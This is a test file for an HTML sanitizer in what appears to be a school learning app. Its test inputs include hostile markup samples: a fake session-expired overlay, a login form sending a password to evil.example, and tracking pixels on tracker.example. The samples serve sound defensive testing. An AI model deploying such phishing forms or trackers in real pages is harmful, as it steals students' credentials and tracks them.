import { describe, expect, it } from 'vitest';
import { ApiConstants } from '../../api/ApiConstants';
import { sanitizeMaterialHtml } from './sanitizeMaterialHtml';

function clean(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeMaterialHtml(html);
  return box;
}

const school = ApiConstants.serverBaseUrl;

describe('sanitizeMaterialHtml', () => {
  it('keeps only inline CSS that stays in the flow of the card', () => {
    const box = clean(
      '<div style="position:fixed; inset:0; z-index:99999; transform:translateY(-50px); color:#b00; font-weight:bold; ' +
        'background:url(https://tracker.example/p.gif) #fee; margin-top:-400px; padding-left:8px">Sesi Anda berakhir</div>',
    );
    const div = box.querySelector('div')!;
    expect(div.style.position).toBe('');
    expect(div.style.zIndex).toBe('');
    expect(div.style.transform).toBe('');
    expect(div.style.top).toBe('');
    expect(div.style.backgroundImage).toBe('');
    expect(div.style.marginTop).toBe('');
    expect(div.style.color).toBe('rgb(187, 0, 0)');
    expect(div.style.backgroundColor).toBe('rgb(255, 238, 238)');
    expect(div.style.fontWeight).toBe('bold');
    expect(div.style.paddingLeft).toBe('8px');
    expect(clean('<p style="position:absolute">x</p>').querySelector('p')!.hasAttribute('style')).toBe(false);
  });

  it('drops form controls, dialogs and file references outside the school', () => {
    const box = clean(
      '<form action="https://evil.example"><input type="password" name="p"><button>Masuk</button></form>' +
        '<select><option>a</option></select><textarea>Kata sandi Anda</textarea><dialog open>d</dialog>' +
        '<table background="https://evil.example/bg.png"><tr><td>1</td></tr></table>' +
        '<svg><image href="https://evil.example/p.png"></image></svg>' +
        '<video poster="https://evil.example/p.png" controls></video>' +
        '<style>body{display:none}</style>',
    );
    expect(box.querySelector('form, input, button, select, option, textarea, dialog, style, image')).toBeNull();
    expect(box.textContent).not.toMatch(/Masuk|Kata sandi/);
    expect(box.querySelector('table')!.hasAttribute('background')).toBe(false);
    expect(box.querySelector('video')!.hasAttribute('poster')).toBe(false);
  });

  it('loads pictures from the school server and in-page data only; an outside picture becomes a link', () => {
    const pixel = 'data:image/png;base64,iVBORw0KGgo=';
    const box = clean(
      `<img src="/storage/soal/a.png" alt="a"><img src="${school}/storage/b.png"><img src="${pixel}">` +
        '<img src="https://tracker.example/p.gif?student=1" alt="Peta" srcset="https://tracker.example/2x.gif 2x">' +
        `<img src="${school}/api/v1/me"><img src="http://localhost:1/storage/c.png"><img src="data:text/html,x">`,
    );
    const sources = [...box.querySelectorAll('img')].map((img) => img.getAttribute('src'));
    expect(sources).toEqual([`${school}/storage/soal/a.png`, `${school}/storage/b.png`, pixel]);
    expect(box.querySelector('[srcset]')).toBeNull();
    const links = [...box.querySelectorAll('a')];
    expect(links.map((a) => a.getAttribute('href'))).toEqual(['https://tracker.example/p.gif?student=1', `${school}/api/v1/me`, 'http://localhost:1/storage/c.png']);
    expect(links[0]!.textContent).toBe('Gambar dari situs luar "Peta" (tracker.example): ketuk untuk membuka');
    expect(links[0]!.getAttribute('target')).toBe('_blank');
  });
});
